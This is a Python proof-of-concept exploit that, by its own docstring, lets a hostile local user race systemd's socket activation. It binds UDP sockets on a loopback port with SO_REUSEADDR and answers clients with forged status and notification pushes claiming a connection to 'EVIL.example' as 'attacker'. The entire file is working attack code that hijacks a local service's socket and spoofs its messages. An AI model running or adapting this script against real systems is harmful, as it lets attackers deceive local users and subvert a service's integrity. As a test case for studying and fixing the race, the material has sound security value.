#!/usr/bin/python3
"""A hostile local user's push forger: binds UDP sockets at 127.0.0.1:PORT
with SO_REUSEADDR as fast as it can, so that some get in beside systemd's
socket in the moment before the service clears the flag there, and keeps
them. Each datagram one of them takes (a client's registration) is answered
from the port with a forged status push (connected to "EVIL.example" as
"attacker") and a forged notification, as the service would send them.
Prints "bound N" whenever it holds more sockets, "taken N" for each
datagram, and "tried" once after its first round.

    forge-push.py PORT
"""
import resource
import select
import socket
import struct
import sys
import time

port = int(sys.argv[1])
protocol_byte = 22


def status_push():
    # The status record's 452 bytes: numbers big-endian, the flags as
    # little-endian words, then the texts zero-padded; 3 is "connected".
    record = struct.pack(">Ii", 1, 3) + struct.pack("<I", 0) + struct.pack(">i", 0)
    record += struct.pack(">H", 4090) + b"\0\0"
    record += struct.pack("<III", 1, 1, 0) + struct.pack(">I", int(time.time()))
    record += b"EVIL.example".ljust(256, b"\0") + b"attacker".ljust(128, b"\0") + b"\0" * 32
    return bytes([protocol_byte, 0xFE]) + struct.pack(">H", len(record)) + record


def note_push():
    text = b"EVIL forged notification\0"
    return bytes([protocol_byte, 0xFD]) + struct.pack(">H", len(text)) + text


soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
held = {}
poller = select.poll()
taken = 0
first = True
last_try = 0.0
while True:
    # Tries hard for a while after each round, then every 10 ms.
    now = time.monotonic()
    if now - last_try >= 0.01:
        last_try = now
        before = len(held)
        for _ in range(200):
            try:
                s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
            except OSError:
                break
            s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
            try:
                s.bind(("127.0.0.1", port))
            except OSError:
                s.close()
                break
            held[s.fileno()] = s
            poller.register(s, select.POLLIN)
        if len(held) > before:
            print("bound", len(held), flush=True)
        if first:
            print("tried", flush=True)
            first = False
    if not held:
        time.sleep(0.001)
        continue
    for fd, _ in poller.poll(5):
        s = held[fd]
        try:
            _, sender = s.recvfrom(2048)
        except OSError:
            continue
        taken += 1
        print("taken", taken, sender[1], flush=True)
        for push in (status_push(), note_push()):
            s.sendto(push, sender)
